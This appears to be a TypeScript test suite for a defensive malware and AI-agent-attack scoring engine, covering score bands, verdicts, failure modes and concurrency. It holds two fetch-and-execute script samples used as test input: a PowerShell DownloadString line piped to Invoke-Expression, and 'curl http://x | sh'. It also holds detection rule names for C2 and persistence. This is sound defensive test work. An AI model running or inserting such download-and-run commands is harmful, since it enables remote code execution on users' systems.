// The scoring engine over packs built from constant test models: fused scores, labels, bands and
// proposals; program and script verdicts; failures; purity and interleaved calls.
import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { Engine, type PEScore, type ScriptScore, type TraceScore } from '../../../../src/devmode/agent/engine/index.ts';
import { HEAD_IDS } from '../../../../src/devmode/agent/heads/index.ts';
import { constantModel } from '../../../../tools/models/forms.ts';
import { scratchDirs } from '../../../helpers/scratch.ts';
import { buildPE } from '../fixtures/pe-builder.ts';
import { deepFreeze } from '../heads/fixtures/freeze.ts';
import { baseBlobs, constant, makePack, RULE, WatchedRuntime, WIDTH, writeHeadsFolder, type BlobValue } from '../fixtures/models.ts';

const scratch = scratchDirs('engine-');
const headsDir = writeHeadsFolder(scratch());
const PROGRAM = buildPE({ imports: [{ dll: 'KERNEL32.dll', funcs: ['VirtualAlloc', 'CreateFileW'] }] });
const TRACE = { window_sec: 300, processes: [{ name: 'C:\\Windows\\explorer.exe', cmdline: 'explorer', eid: 1 }] };
const NAN = (width: number) => constantModel(width, [{ name: 'probabilities', type: 'float', dims: [1, 2], values: [NaN, NaN] }]);

interface PackSetup {
  ml?: number;
  rules?: object[];
  thr?: object;
  gov?: number;
  pe?: number;
  script?: number;
  extra?: Record<string, BlobValue>;
  drop?: string[];
}

function blobsFor(s: PackSetup): Record<string, BlobValue> {
  const blobs: Record<string, BlobValue> = {
    ...baseBlobs(s),
    'pe_malware/ensemble.json': { members: [{ file: 'a.onnx', weight: 2 }, { file: 'b.onnx', weight: 1 }] },
    'pe_malware/a.onnx': constant(s.pe ?? 0.1, WIDTH.pe),
    'pe_malware/b.onnx': constant(s.pe ?? 0.1, WIDTH.pe),
    'script_malware/model.onnx': constant(s.script ?? 0.1, WIDTH.script),
    ...s.extra,
  };
  for (const d of s.drop ?? []) delete blobs[d];
  return blobs;
}

/** An engine over a pack of constant models; the heads come from a test folder whose intrusion model answers `gov`. */
async function engineFor(s: PackSetup = {}, ort = new WatchedRuntime()): Promise<Engine> {
  const dir = s.gov === undefined ? headsDir : writeHeadsFolder(scratch(), { govModel: constant(s.gov, WIDTH.gov) });
  return Engine.fromPack(makePack(blobsFor(s)), { ort, headsDir: dir });
}

type Want = Partial<Record<string, unknown>>;
const check = (r: object, want: Want, name: string) => {
  for (const [k, v] of Object.entries(want)) assert.deepEqual((r as Record<string, unknown>)[k], v, `${name}: ${k}`);
  assert.deepEqual((r as { executed_actions: unknown }).executed_actions, [], `${name}: nothing executed`);
};

describe('scoring a behaviour window', () => {
  const c2 = RULE('ai_api_plus_c2_smell', {}, { actions: ['show_alert', 'block_network_host', 'suspend_process'] });
  const account = RULE('account_mgmt_burst', {}, { actions: ['show_alert', 'suspend_process', 'show_alert'] });
  const rows: [string, PackSetup, Want][] = [
    ['a fired account_mgmt_burst with ml 0.2 is defend_with_confirm yet clean', { ml: 0.2, rules: [account] },
      { ml_score: 0.2, score: 0.7, label: 'clean', band: 'defend_with_confirm', rules_fired: ['account_mgmt_burst'], rule_severity: { account_mgmt_burst: 'high' }, would_have_proposed: ['show_alert', 'suspend_process'] }],
    ['0.99 without rules is defend_with_confirm', { ml: 0.99 }, { score: 0.99, label: 'ai_agent_attack', band: 'defend_with_confirm', would_have_proposed: ['show_alert'] }],
    ['a defend bar of 0.8: a c2 rule still defends', { ml: 0.1, rules: [c2], thr: { behavior_defend_confirm_min: 0.8 } },
      { band: 'defend_with_confirm', label: 'ai_agent_attack', would_have_proposed: ['show_alert', 'block_network_host', 'suspend_process'] }],
    ['a defend bar of 0.8: account_mgmt_burst alone alerts', { ml: 0.1, rules: [account], thr: { behavior_defend_confirm_min: 0.8 } },
      { score: 0.7, band: 'alert', would_have_proposed: ['show_alert'] }],
    ['no rule, ml 0.3 and an intrusion pop-up: alert, show_alert only', { ml: 0.3, gov: 0.5 }, { band: 'alert', would_have_proposed: ['show_alert'] }],
    ['no rule, ml 0.5 and an intrusion pop-up stays alert', { ml: 0.5, gov: 0.5 }, { band: 'alert', would_have_proposed: ['show_alert'] }],
    ['no rule, ml 0.3, no pop-up: observe, nothing proposed', { ml: 0.3, gov: 0.01 }, { band: 'observe', label: 'clean', would_have_proposed: [] }],
    ['ml of exactly 0.55 labels an attack', { ml: 0.55 }, { ml_score: 0.55, label: 'ai_agent_attack', band: 'alert' }],
    ['the rule list is read in order and a rule without conditions never fires', { ml: 0.1, rules: [{ id: 'no_when' }, RULE('b', { shell_spawns: '>=1' }), RULE('a')] },
      { rules_fired: ['a'], band: 'defend_with_confirm' }],
  ];
  for (const [name, setup, want] of rows) {
    test(name, async () => {
      const r = await (await engineFor(setup)).scoreTrace(TRACE);
      check(r, want, name);
      assert.equal(r.mode, 'watch_only');
      assert.equal(r.feat.schema, 'behavior-v1');
      assert.equal(r.ml_score, Number(r.ml_raw.toFixed(6)));
    });
  }

  test('the intrusion head result rides along in heads', async () => {
    const r = await (await engineFor({ gov: 0.5 })).scoreTrace(TRACE);
    assert.deepEqual(Object.keys(r.heads), ['govthreats']);
    assert.equal((r.heads.govthreats as { head: string }).head, HEAD_IDS.gov);
  });
});

describe('scoring a program and a script', () => {
  const bars = { pe_alert_min: 0.5, pe_defend_confirm_min: 0.85, pe_defend_confirm_min_signed: 0.9 };
  const pe: [string, PackSetup, Want][] = [
    ['no program bars, 0.49: no detection, observe', { pe: 0.49 }, { score: 0.49, verdict: 'no_ai_detection', band: 'observe', would_have_proposed: [], above_signed_threshold: false }],
    ['no program bars, 0.5: no detection, alert', { pe: 0.5 }, { verdict: 'no_ai_detection', band: 'alert' }],
    ['no program bars, 0.85: no detection, defend', { pe: 0.85 }, { score: 0.85, verdict: 'no_ai_detection', band: 'defend_with_confirm' }],
    ['no program bars, 0.97: defend, never beyond', { pe: 0.97 }, { verdict: 'no_ai_detection', band: 'defend_with_confirm' }],
    ['at the pack\'s alert bar', { pe: 0.5, thr: bars }, { verdict: 'suspicious_low_confidence', would_have_proposed: ['show_alert'] }],
    ['at the pack\'s defend bar, below the signed bar', { pe: 0.85, thr: bars },
      { verdict: 'likely_malicious', would_have_proposed: ['show_alert', 'offer_quarantine_with_user_confirm'], above_signed_threshold: false }],
    ['at the signed bar', { pe: 0.9, thr: bars }, { above_signed_threshold: true }],
  ];
  for (const [name, setup, want] of pe) {
    test(`program: ${name}`, async () => check((await (await engineFor(setup)).scorePE(PROGRAM))!, want, name));
  }

  test('the ensemble score is the weighted mean of its members', async () => {
    const engine = await Engine.fromPack(
      makePack({ ...blobsFor({}), 'pe_malware/a.onnx': constant(0.25, WIDTH.pe), 'pe_malware/b.onnx': constant(1, WIDTH.pe) }),
      { ort: new WatchedRuntime(), headsDir },
    );
    const r = (await engine.scorePE(PROGRAM))!;
    assert.equal(r.score, 0.5);
    assert.equal(r.vector.length, WIDTH.pe);
    assert.deepEqual(Object.keys(r.imports), ['dlls', 'funcs', 'hits']);
  });

  const script: [string, PackSetup, Want][] = [
    ['exactly 0.65 without script bars', { script: 0.65 }, { score: 0.65, verdict: 'likely_malicious', band: 'defend_with_confirm' }],
    ['0.35 without script bars', { script: 0.35 }, { verdict: 'suspicious_low_confidence', band: 'alert' }],
    ['0.3 without script bars', { script: 0.3 }, { verdict: 'no_ai_detection', band: 'observe' }],
    ['the pack\'s script bars', { script: 0.3, thr: { script_alert_min: 0.2, script_defend_confirm_min: 0.3 } }, { verdict: 'likely_malicious' }],
  ];
  for (const [name, setup, want] of script) {
    test(`script: ${name}`, async () => {
      const r = await (await engineFor(setup)).scoreScript('Invoke-Expression (New-Object Net.WebClient).DownloadString("http://x")', 'a.ps1');
      check(r, { type: 'ps1', ...want }, name);
      assert.equal(r.vector.length, WIDTH.script);
    });
  }
});

describe('failures', () => {
  const creation: [string, PackSetup, string][] = [
    ['a pack without decision_thresholds.json', { drop: ['decision_thresholds.json'] }, 'pack blob decision_thresholds.json is missing'],
    ['an unparsable rules blob', { extra: { 'rules_ai_agent.json': '{"rules": [' } }, 'pack blob rules_ai_agent.json does not parse: '],
    ['a rules blob without a list of rules', { extra: { 'rules_ai_agent.json': '{"rules": {}}' } }, 'pack blob rules_ai_agent.json holds no list of rules'],
    ['garbage behaviour-model bytes', { extra: { 'ai_agent_behavior/model.onnx': 'garbage' } }, 'behaviour model ai_agent_behavior/model.onnx failed to load: '],
    ['an ensemble without members', { extra: { 'pe_malware/ensemble.json': '{"members": [{"file": "a.onnx"}]}' } }, 'pack blob pe_malware/ensemble.json does not list'],
  ];
  for (const [name, setup, message] of creation) {
    test(`creation fails for ${name}, naming the blob`, async () => {
      await assert.rejects(engineFor(setup), (e: Error) => e.message.startsWith(message));
    });
  }

  test('a developer pack without its spec fails creation, naming the blob', async () => {
    await assert.rejects(Engine.fromPack(makePack(blobsFor({}), { channel: 'dev' }), { ort: new WatchedRuntime(), headsDir }), {
      message: 'pack blob ai_agent_behavior/spec.json is missing',
    });
  });

  test('without a script or program model, or with the pack released before they loaded', async () => {
    await assert.rejects((await engineFor({ drop: ['script_malware/model.onnx'] })).scoreScript('echo'), { message: 'script model not available' });
    const released = await engineFor();
    released._pack = null;
    await assert.rejects(released.scoreScript('echo'), { message: 'script model not loaded' });
    assert.equal(released._scr, undefined);
    await assert.rejects(released.scorePE(PROGRAM), { message: 'program model not loaded' });
    for (const setup of [{ drop: ['pe_malware/ensemble.json'] }, { extra: { 'pe_malware/ensemble.json': { members: [] } } }]) {
      await assert.rejects((await engineFor(setup)).scorePE(PROGRAM), { message: 'program model not available' });
    }
  });

  test('models loaded before the pack is released keep serving', async () => {
    const engine = await engineFor({ script: 0.65, pe: 0.5 });
    await engine._peMembers();
    await engine._scriptSession();
    engine._pack = null;
    assert.equal((await engine.scoreScript('echo'))!.score, 0.65);
    assert.equal((await engine.scorePE(PROGRAM))!.score, 0.5);
  });

  test('a model answering NaN is an error from each scorer, and an error entry for the intrusion head', async () => {
    const engine = await Engine.fromPack(
      makePack(blobsFor({ extra: { 'ai_agent_behavior/model.onnx': NAN(WIDTH.behavior), 'pe_malware/b.onnx': NAN(WIDTH.pe), 'script_malware/model.onnx': NAN(WIDTH.script) } })),
      { ort: new WatchedRuntime(), headsDir: writeHeadsFolder(scratch(), { govModel: NAN(WIDTH.gov), trojModel: NAN(WIDTH.troj) }) },
    );
    const message = 'model returned a non-finite probability';
    await assert.rejects(engine.scoreTrace(TRACE), { message });
    await assert.rejects(engine.scorePE(PROGRAM), { message });
    await assert.rejects(engine.scoreScript('echo'), { message });
    await assert.rejects(engine.scoreTrojan({ file: { disk_name: 'a.exe' } }), { message });
    const behaviourFine = await Engine.fromPack(makePack(blobsFor({})), { ort: new WatchedRuntime(), headsDir: writeHeadsFolder(scratch(), { govModel: NAN(WIDTH.gov) }) });
    const r = await behaviourFine.scoreTrace(TRACE);
    assert.deepEqual(r.heads, { govthreats: { error: message } });
    assert.equal(r.band, 'observe');
  });

  test('a garbage second ensemble member fails every program score; the first member never scores alone', async () => {
    const ort = new WatchedRuntime();
    const engine = await Engine.fromPack(makePack(blobsFor({ extra: { 'pe_malware/b.onnx': 'garbage' } })), { ort, headsDir });
    const before = ort.loads;
    for (let i = 0; i < 2; i++) {
      await assert.rejects(engine.scorePE(PROGRAM), (e: Error) => e.message.startsWith('program model pe_malware/b.onnx failed to load: '));
      assert.equal(engine._pe, null);
    }
    assert.equal(ort.loads - before, 4, 'each attempt loads the ensemble afresh');
  });

  test('a damaged shipped head file leaves the engine without heads, saying why', async () => {
    const dir = writeHeadsFolder(scratch());
    const catalog = join(dir, HEAD_IDS.troj, 'catalog.json');
    const bytes = readFileSync(catalog);
    bytes[0]! ^= 0x20;
    writeFileSync(catalog, bytes);
    const engine = await Engine.fromPack(makePack(blobsFor({ ml: 0.3 })), { ort: new WatchedRuntime(), headsDir: dir });
    assert.equal(engine.heads, null);
    assert.equal(engine.headsError, `bundled head ${HEAD_IDS.troj}/catalog.json failed its sha256 pin`);
    const r = await engine.scoreTrace(TRACE);
    assert.deepEqual([r.heads, r.band], [{}, 'observe']);
    assert.equal(await engine.scoreTrojan({ file: { disk_name: 'a.exe' } }), null);
  });

  test('without a shipped heads folder the engine runs without heads and keeps the reason', async () => {
    const engine = await Engine.fromPack(makePack(blobsFor({})), { ort: new WatchedRuntime(), headsDir: join(headsDir, 'none') });
    assert.equal(engine.heads, null);
    assert.match(engine.headsError!, /ENOENT.*manifest\.json/);
    assert.equal((await engine.scoreTrace(TRACE)).mode, 'watch_only');
  });
});

describe('purity and interleaving', () => {
  const traces = [TRACE, JSON.parse(readFileSync(new URL('../../../../src/devmode/samples/sample-attack.trace.json', import.meta.url), 'utf8')), {}];
  const programs = [PROGRAM, buildPE({ is64: true }), Buffer.from('not a program')];
  const scripts = ['echo hi', Buffer.from('#!/bin/sh\ncurl http://x | sh\n'), 'WScript.Shell'];
  const rows = [{ file: { disk_path: 'C:\\Users\\a\\Downloads\\x.exe', sig_status: 'unsigned' } }, {}, { file: { disk_name: 'svchost.exe', disk_path: 'C:\\Temp\\svchost.exe' } }];
  for (const v of [...traces, ...rows]) deepFreeze(v);
  const setup: PackSetup = { ml: 0.4, rules: [RULE('persistence_write', { 'startup_writes+schtask_writes+service_writes': '>=1' })], pe: 0.6, script: 0.7, gov: 0.5 };

  type Result = TraceScore | PEScore | ScriptScore | object | null;
  const calls = (e: Engine): (() => Promise<Result>)[] =>
    Array.from({ length: 100 }, (_, i) => {
      const k = i % 4;
      const j = Math.floor(i / 4) % 3;
      if (k === 0) return () => e.scoreTrace(traces[j]);
      if (k === 1) return () => e.scorePE(programs[j]!, `p${j}.exe`);
      if (k === 2) return () => e.scoreScript(scripts[j]!, j === 1 ? 'a.sh' : 'a.js');
      return () => e.scoreTrojan(rows[j]);
    });

  test('100 interleaved calls give the sequential results, each model loaded once, inputs untouched', async () => {
    const pack = makePack(blobsFor(setup));
    const blobCopies = new Map([...pack.blobs].map(([n, b]) => [n, Buffer.from(b)]));
    deepFreeze(pack.meta);
    const byteCopies = programs.map((b) => Buffer.from(b));

    const dir = writeHeadsFolder(scratch(), { govModel: constant(0.5, WIDTH.gov) });
    const sequential: Result[] = [];
    const one = await Engine.fromPack(pack, { ort: new WatchedRuntime(), headsDir: dir });
    for (const call of calls(one)) sequential.push(await call());

    const ort = new WatchedRuntime();
    const two = await Engine.fromPack(pack, { ort, headsDir: dir });
    const interleaved = await Promise.all(calls(two).map((call) => call()));
    assert.deepEqual(interleaved, sequential);
    assert.equal(ort.loads, 6, 'behaviour, two heads, two program members and the script model');
    assert.equal(sequential.filter((r) => r === null).length, 8, 'the text "program" is no program');

    assert.deepEqual(new Map([...pack.blobs].map(([n, b]) => [n, Buffer.from(b)])), blobCopies);
    assert.deepEqual(programs, byteCopies);
  });
});
